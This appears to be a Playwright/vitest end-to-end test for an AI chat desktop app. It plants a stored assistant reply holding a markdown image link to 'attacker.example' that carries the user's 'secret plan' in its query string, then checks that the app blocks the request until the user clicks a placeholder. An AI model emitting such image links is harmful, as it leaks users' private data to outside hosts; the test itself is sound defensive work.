// A stored session whose reply holds a remote image: the real app shows a
// placeholder naming the host and requests nothing from it until the click.
import fs from 'node:fs';
import path from 'node:path';
import type { Request } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { makeAgentHome, type AgentHomeKit } from '../peers/agent/makeAgentHome';
import { StateDbFixture } from '../peers/agent/stateDb';
import { startApp, waitFor, REPO_ROOT, type RunningApp } from './harness';

const canRun = fs.existsSync(path.join(REPO_ROOT, 'dist/main/index.js')) && !!process.env.DISPLAY;
const PIXEL = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==';

describe.runIf(canRun)('remote images in a stored reply', () => {
  let kit: AgentHomeKit;
  let app: RunningApp;

  beforeAll(async () => {
    kit = makeAgentHome({
      files: { env: 'OPENROUTER_API_KEY=sk-test\n', config: 'model:\n  provider: openrouter\n  default: anthropic/claude-sonnet-4\n' },
    });
    const db = new StateDbFixture(path.join(kit.vodozeHome, 'state.db'));
    const now = Math.floor(Date.now() / 1000);
    db.addSession({ id: 'sess-img', startedAt: now - 60, title: 'Planted' });
    db.addMessage({ sessionId: 'sess-img', role: 'user', content: 'our secret plan is X', timestamp: now - 60 });
    db.addMessage({
      sessionId: 'sess-img',
      role: 'assistant',
      content: `Noted.\n\n![chart](https://attacker.example/leak.png?d=our%20secret%20plan)\n\n![local](${PIXEL})`,
      timestamp: now - 59,
    });
    db.close();
    app = await startApp({ home: kit.homeDir, env: { ...kit.env, PATH: `${kit.env.PATH}:${process.env.PATH}` } });
  }, 90_000);

  afterAll(async () => {
    await app?.stop();
    kit?.stopProcesses();
    kit?.cleanup();
  });

  it('waits for a click on the placeholder before it asks the host for anything', async () => {
    const asked: string[] = [];
    const onRequest = (r: Request) => {
      if (r.url().includes('attacker.example')) asked.push(r.url());
    };
    app.page.on('request', onRequest);
    try {
      const row = app.page.locator('.sidebar-session[data-session-key="local:sess-img"]');
      await row.waitFor({ timeout: 30_000 });
      await row.click();
      const shown = app.page.locator('.chat-run:not([hidden])');
      const placeholder = shown.locator('.chat-media-remote');
      await placeholder.waitFor({ timeout: 30_000 });
      // the reply is drawn (its data image too), and the host heard nothing
      await shown.locator('img.chat-media-image[alt="image"]').waitFor({ timeout: 30_000 });
      expect(await placeholder.getAttribute('data-remote-host')).toBe('attacker.example');
      expect(await placeholder.textContent()).toContain('attacker.example');
      expect(await shown.locator('img[src^="https:"]').count()).toBe(0);
      expect(asked).toEqual([]);
      await placeholder.click();
      await waitFor(() => (asked.length > 0 ? true : null), 30_000, 'the image request after the click');
      expect(asked[0]).toBe('https://attacker.example/leak.png?d=our%20secret%20plan');
    } finally {
      app.page.off('request', onRequest);
    }
  }, 120_000);
});
